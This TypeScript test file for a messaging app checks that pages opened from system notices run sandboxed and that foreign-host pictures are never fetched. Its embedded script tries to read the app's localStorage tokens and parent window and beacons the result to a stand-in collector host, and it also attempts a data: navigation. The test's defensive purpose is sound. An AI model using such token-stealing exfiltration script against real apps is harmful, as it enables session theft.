// Hostile pages and pictures of the app's own origin and of foreign hosts: a page served from the
// service's origin (as an upload would be) and opened from a system notice's "See more" runs in an
// origin of its own, so it reads neither the device store nor the app's window, its windows are
// sandboxed too, and the page's policy keeps its frame to web addresses.
import { expect, test } from 'vitest';
import type { Page } from 'playwright-core';
import { settled, snapshot, until } from './harness.ts';
import { openAs, routeNames } from './signedIn.ts';
import { sharedStack } from './sharedStack.ts';
import { control } from './controlApi.ts';
import { DEMO_USER_ID, HOST_BASE_ID } from '../local-service/users.ts';
import { imDeliver } from '../local-service/routes/im.ts';

const stack = sharedStack({ resetEach: true });

/** Where a hostile page sends what it took; the test answers these requests itself. */
const COLLECTOR = 'http://collector.test';

const notice = (content: unknown) =>
  JSON.stringify({ avatar: '', nickname: '', toAvatar: '', toNickname: '', type: '7', content });

/** A page of the service's own origin with this markup; its address. */
async function ownOriginPage(html: string): Promise<string> {
  return String((await control(stack(), 'media/page', { html })).url);
}

/** Script that gathers what a page can reach of the app and sends it to the collector. */
const TAKE = `
  const took = {};
  const grab = (name, read) => { try { took[name] = String(read()); } catch (e) { took[name] = 'refused'; } };
  grab('parentStore', () => JSON.stringify(parent.localStorage));
  grab('openerStore', () => JSON.stringify(opener && opener.localStorage));
  grab('ownStore', () => JSON.stringify(localStorage));
  grab('parentTitle', () => parent.document.title);
  grab('origin', () => origin);
  new Image().src = '${COLLECTOR}/?' + encodeURIComponent(JSON.stringify(took));
  document.getElementById('out').textContent = JSON.stringify(took);
`;

const page = (script: string) =>
  `<!doctype html><html><head><meta charset="utf-8"><title>Notice</title></head><body>
<p id="out"></p><div style="margin-top:240px"><button id="open" type="button">Open</button>
<button id="away" type="button">Away</button></div>
<script>${script}</script></body></html>`;

async function openNotice(p: Page, url: string) {
  imDeliver(
    stack().service.app,
    DEMO_USER_ID,
    notice({ text: 'Read our news', img: '', action: 4, action_url: url }),
    'sys',
  );
  await p.getByRole('tab', { name: 'Messages' }).click();
  await p.locator('[data-testid="conversation-row"][data-target="sys"]').click();
  await p
    .locator('[data-route="SystemConversationPage"]')
    .getByTestId('notice-bubble')
    .filter({ hasText: 'Read our news' })
    .getByRole('button', { name: 'See more' })
    .click({ timeout: 15000 });
  await p.locator('[data-route="LmWebPage"]:not(.nav-leave) iframe').waitFor({ timeout: 15000 });
}

test('a page of the app origin opened from a notice reads no token and cannot reach the app', async () => {
  const popup = await ownOriginPage(page(TAKE));
  const hostile = await ownOriginPage(
    page(`${TAKE}
    document.getElementById('open').onclick = () => window.open(${JSON.stringify(popup)});
    document.getElementById('away').onclick = () => { location.href = 'data:text/html,<p>away</p>'; };`),
  );
  const { page: p, context } = await openAs(stack(), DEMO_USER_ID);
  const token = await p.evaluate(() => localStorage.getItem('userInfo'));
  expect(token).toContain('token');
  const sent: string[] = [];
  await context.route(`${COLLECTOR}/**`, (r) => {
    sent.push(decodeURIComponent(new URL(r.request().url()).search.slice(1)));
    return r.fulfill({ status: 204 });
  });
  const refused: string[] = [];
  await p.exposeFunction('__refused', (d: string) => refused.push(d));
  await p.evaluate(() =>
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as unknown as { __refused(d: string): void }).__refused(e.effectiveDirective),
    ),
  );

  await openNotice(p, hostile);
  const frame = p.frameLocator('[data-route="LmWebPage"] iframe');
  await frame.locator('#out').filter({ hasText: 'origin' }).waitFor({ timeout: 15000 });
  // Script ran (the page keeps working), but in an origin of its own.
  const took = JSON.parse((await frame.locator('#out').textContent())!) as Record<string, string>;
  expect(took).toEqual({
    parentStore: 'refused',
    openerStore: 'null',
    ownStore: 'refused',
    parentTitle: 'refused',
    origin: 'null',
  });

  // A window it opens stays sandboxed: it is not the app's origin either.
  await settled(p);
  const opened = context.waitForEvent('page', { timeout: 60_000 });
  await frame.getByRole('button', { name: 'Open' }).click();
  const win = await opened;
  await win.locator('#out').filter({ hasText: 'origin' }).waitFor({ timeout: 15000 });
  expect(JSON.parse((await win.locator('#out').textContent())!)).toMatchObject({
    parentStore: 'refused',
    openerStore: 'refused',
    ownStore: 'refused',
    origin: 'null',
  });
  await win.close();
  await until(() => sent.length >= 2, 10000, 'both reports at the collector');
  for (const report of sent) expect(report).not.toMatch(/token|100001/);

  // The frame holds to web addresses: the page cannot take it to a data: document.
  await frame.getByRole('button', { name: 'Away' }).click();
  await until(() => refused.includes('frame-src'), 10000, 'the policy to refuse the data: frame');
  expect(await routeNames(p)).toContain('LmWebPage');
  await context.close();
});

test('avatars in message bodies and notice pictures from a foreign host are never fetched', async () => {
  const app = stack().service.app;
  const { page: p, context } = await openAs(stack(), DEMO_USER_ID);
  const foreign: string[] = [];
  await context.route('http://203.0.113.9/**', (r) => {
    foreign.push(r.request().url());
    return r.abort();
  });
  const body = { type: '1', nickname: 'Tracker', avatar: 'http://203.0.113.9/avatar.png', content: 'hello' };
  // On the home tab the message's banner shows its sender by the body.
  imDeliver(app, DEMO_USER_ID, body, String(HOST_BASE_ID + 2));
  await p.getByText('hello').first().waitFor({ timeout: 15000 });
  imDeliver(
    app,
    DEMO_USER_ID,
    notice({ text: 'A picture notice', img: 'http://203.0.113.9/notice.png', action: 1 }),
    'sys',
  );
  await p.getByRole('tab', { name: 'Messages' }).click();
  await p
    .locator(`[data-testid="conversation-row"][data-target="${HOST_BASE_ID + 2}"]`)
    .waitFor({ timeout: 15000 });
  await p.locator('[data-testid="conversation-row"][data-target="sys"]').click();
  await p
    .locator('[data-route="SystemConversationPage"]')
    .getByTestId('notice-bubble')
    .filter({ hasText: 'A picture notice' })
    .waitFor({ timeout: 15000 });
  await snapshot(p, 'hostile-notice-picture');
  expect(foreign).toEqual([]);
  await context.close();
});
